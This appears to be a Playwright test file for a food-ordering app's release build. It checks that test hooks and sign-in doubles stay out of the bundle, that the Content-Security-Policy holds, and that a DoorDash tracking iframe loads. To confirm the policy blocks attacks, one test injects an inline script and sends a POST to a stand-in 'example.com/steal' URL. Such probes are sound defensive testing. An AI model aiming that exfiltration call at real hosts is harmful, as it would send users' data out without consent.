// What a release build leaves out and what its page allows: no test hooks, no sign-in doubles and no build manifest
// in its folder, and a Content-Security-Policy that the app's own journeys never break, a DoorDash tracking page on
// another host included. The build has a sandbox of its own, which also serves the web pages over https.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { existsSync, readFileSync, readdirSync } from 'node:fs';
import path from 'node:path';
import { ensureBuilt, releaseDistDir } from '../../scripts/buildApp.js';
import { freePort } from '../../scripts/freePort.js';
import { manifestFileOf } from '../../config/build/buildManifest.js';
import { startSandbox } from '../../sandbox/start.js';
import { dismissHomeOffers, launchBrowser, openApp, screenshot } from './browser.js';

/** @type {import('playwright-core').Browser} */
let browser;
/** @type {Awaited<ReturnType<typeof startSandbox>>} */
let release;

before(async () => {
  // The committed API address is the same-origin "/api" that once switched the hooks on at run time.
  const webPort = await freePort(Number(process.env.SANDBOX_RELEASE_WEB_PORT ?? 8107));
  await ensureBuilt({ APP_WEBVIEW_BASE_URL: `http://localhost:${webPort}` }, { outDir: releaseDistDir });
  release = await startSandbox({ port: 0, webPort, secureWebPort: 0, distDir: releaseDistDir, quiet: true });
  browser = await launchBrowser();
});

after(async () => {
  await browser?.close();
  await release?.close();
});

/**
 * Opens the release build and logs Ada in, up to her home with its orders.
 * @param {import('playwright-core').BrowserContextOptions} [contextOptions]
 */
async function logInAsAda(contextOptions) {
  const opened = await openApp(browser, { baseUrl: release.url, contextOptions });
  const launch = opened.page.locator('[data-page="launch"]');
  await launch.waitFor({ state: 'visible' });
  await launch.getByRole('button', { name: 'Log in' }).click();
  const login = opened.page.locator('[data-page="login"]');
  await login.getByRole('textbox', { name: 'E-mail address' }).fill('ada@example.com');
  await login.getByLabel('Password').fill('sandbox-ada');
  await login.getByLabel('Password').press('Enter');
  const home = opened.page.locator('[data-frame-id="nestedFrame"] [data-page="home"]');
  await home.waitFor({ state: 'visible' });
  await opened.page.locator('[data-testid="order-card"], .noOrders').first().waitFor({ state: 'visible' });
  return { ...opened, home };
}

// Names only the hooks and the doubles carry: the window globals the tests drive and the doubles' made-up account.
const TEST_MACHINERY = [
  ['the browser-test hooks', '__e2e'],
  ['the frame test hooks', '__appFrameTest'],
  ['the Google sign-in double', 'sandbox-google-user'],
  ['the Facebook sign-in double', 'sandbox-facebook-token'],
  ['the sign-in doubles', 'gale.google@example.com'],
];

test('a release build carries no test hooks, no sign-in doubles and no build manifest, even with its API on its own origin', async () => {
  const assets = path.join(releaseDistDir, 'assets');
  const scripts = readdirSync(assets).filter((name) => name.endsWith('.js'));
  assert.ok(scripts.length > 0);
  const bundle = scripts.map((name) => readFileSync(path.join(assets, name), 'utf8')).join('\n');
  for (const [what, marker] of TEST_MACHINERY) {
    assert.ok(!bundle.includes(marker), `the release bundle holds ${what} ("${marker}")`);
  }
  assert.match(readFileSync(path.join(releaseDistDir, 'index.html'), 'utf8'), /http-equiv="Content-Security-Policy"/);
  // The bench reads the manifest beside the folder; inside it, it would ship with the app.
  assert.ok(!existsSync(path.join(releaseDistDir, '.vite')), 'the build folder holds the build manifest');
  assert.ok(existsSync(manifestFileOf(releaseDistDir)));
});

test('the page refuses an inline script and a foreign connection, while a journey through the app passes', async () => {
  const { page, problems, context } = await logInAsAda();
  try {
    assert.deepEqual(problems.consoleErrors, [], 'the journey loads nothing the policy refuses');

    const refused = await page.evaluate(async () => {
      const seen = /** @type {string[]} */ ([]);
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.violatedDirective));
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.append(script);
      await fetch('https://example.com/steal', { method: 'POST', body: 'x' }).catch(() => undefined);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { seen, inlineRan: /** @type {any} */ (window).__inlineRan === true };
    });
    assert.equal(refused.inlineRan, false);
    assert.deepEqual(refused.seen.sort(), ['connect-src', 'script-src-elem']);
  } catch (error) {
    await screenshot(page, 'release-csp-failure');
    throw error;
  } finally {
    await context.close();
  }
});

test('a DoorDash tracking page on another https host opens in the release build with nothing refused', async () => {
  const trackingUrl = `${release.secureWebUrl}/include/nativeapp/doordash_tracking.php?order=70002`;
  const now = Math.floor(Date.now() / 1000);
  // Ada's order being cleaned goes back with DoorDash, whose page is on a host of its own.
  release.sandbox.reset();
  const seeded = /** @type {{ orders: { record: Record<string, unknown> }[] }} */ (release.sandbox.seed.orders);
  const order = seeded.orders.find((entry) => entry.record.id === '70002');
  assert.ok(order);
  order.record.doordash = {
    pickup: [],
    delivery: [
      {
        status: '2',
        dasher_status: 'picked_up',
        pickup_time: String(now - 3600),
        delivery_time: String(now + 1800),
        window_start_time: String(now - 3600),
        window_end_time: String(now + 7200),
        pickup_address: '18 Main St, Springfield',
        dropoff_address: '742 Evergreen Ter, Springfield',
        tracking_url: trackingUrl,
      },
    ],
  };
  // The sandbox's certificate is its own, which the phone would not have to accept from DoorDash.
  const { page, problems, context, home } = await logInAsAda({ ignoreHTTPSErrors: true });
  try {
    await dismissHomeOffers(page);
    const card = home.locator('[data-testid="order-card"][data-order-id="70002"]');
    await card.scrollIntoViewIfNeeded();
    await card.locator('.card__number').click();
    const detail = page.locator('[data-page="orderDetail"]');
    await detail.getByRole('button', { name: /Track delivery/ }).click();

    const tracking = page.locator('[data-page="orderTracking"]');
    await tracking.waitFor({ state: 'visible' });
    await tracking.frameLocator('iframe').getByRole('heading', { name: 'Your Dasher is on the way' }).waitFor();
    assert.equal(await tracking.locator('iframe').getAttribute('src'), trackingUrl);
    assert.equal(await tracking.getByRole('alert').count(), 0, 'no connection message');
    await screenshot(page, 'release-tracking');
    assert.deepEqual(problems.consoleErrors, [], 'nothing the policy refuses');
  } catch (error) {
    await screenshot(page, 'release-tracking-failure');
    throw error;
  } finally {
    await context.close();
  }
});
